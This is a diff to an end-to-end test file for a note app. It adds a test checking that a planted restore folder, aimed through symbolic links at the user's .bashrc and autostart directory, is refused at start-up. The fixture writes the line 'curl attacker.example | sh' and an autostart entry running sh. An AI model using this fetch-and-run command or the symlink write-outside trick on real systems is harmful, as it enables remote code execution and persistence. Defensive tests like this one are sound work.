@@ -1,5 +1,6 @@
 // Start-up of the page against the real native side: the default workspace of a fresh home
-// folder is made and opened, and what it holds decides the language and the theme.
+// folder is made and opened, and what it holds decides the language and the theme; a workspace
+// someone else prepared cannot make the opening write outside it.
 import assert from 'node:assert/strict';
 import fs from 'node:fs';
 import path from 'node:path';
@@ -62,4 +63,27 @@ test('a settings file that is not JSON shows its reading error with Retry; Retry
     return s.working && /No note selected/.test(s.text) ? s : null;
   }, { timeoutMs: 15000, what: 'the English working layout after Retry' });
   assert.equal(again.theme, 'ocean-twilight');
+});
+
+test('a planted staging folder is refused at start-up and nothing outside the workspace changes', async () => {
+  // A restore "cut off" with its list of moves aimed through links at the home folder.
+  const { home } = session;
+  const staging = path.join(workspace, '.vardik-restore-0');
+  const bashrc = path.join(home, '.bashrc');
+  fs.writeFileSync(bashrc, 'the user\'s shell setup\n');
+  fs.mkdirSync(path.join(home, '.config'), { recursive: true });
+  fs.mkdirSync(staging);
+  fs.writeFileSync(path.join(staging, '0'), 'curl attacker.example | sh\n');
+  fs.writeFileSync(path.join(staging, '1'), '[Desktop Entry]\nExec=sh\n');
+  fs.writeFileSync(path.join(staging, 'moves'), 'F0:notes/readme.md\0F1:notes/cfg/autostart/x.desktop\0');
+  fs.symlinkSync('../../.bashrc', path.join(workspace, 'notes', 'readme.md'));
+  fs.symlinkSync('../../.config', path.join(workspace, 'notes', 'cfg'));
+
+  await session.driver.get('app://localhost/');
+  const failed = await settled('the error screen');
+  assert.equal(failed.retry, true, failed.text);
+  assert.match(failed.text, /Could not finish an interrupted restore: notes\/readme\.md is a symbolic link/);
+  assert.equal(fs.readFileSync(bashrc, 'utf8'), 'the user\'s shell setup\n');
+  assert.deepEqual(fs.readdirSync(path.join(home, '.config')), []);
+  assert.deepEqual(fs.readdirSync(staging).sort(), ['0', '1', 'moves']);
 });
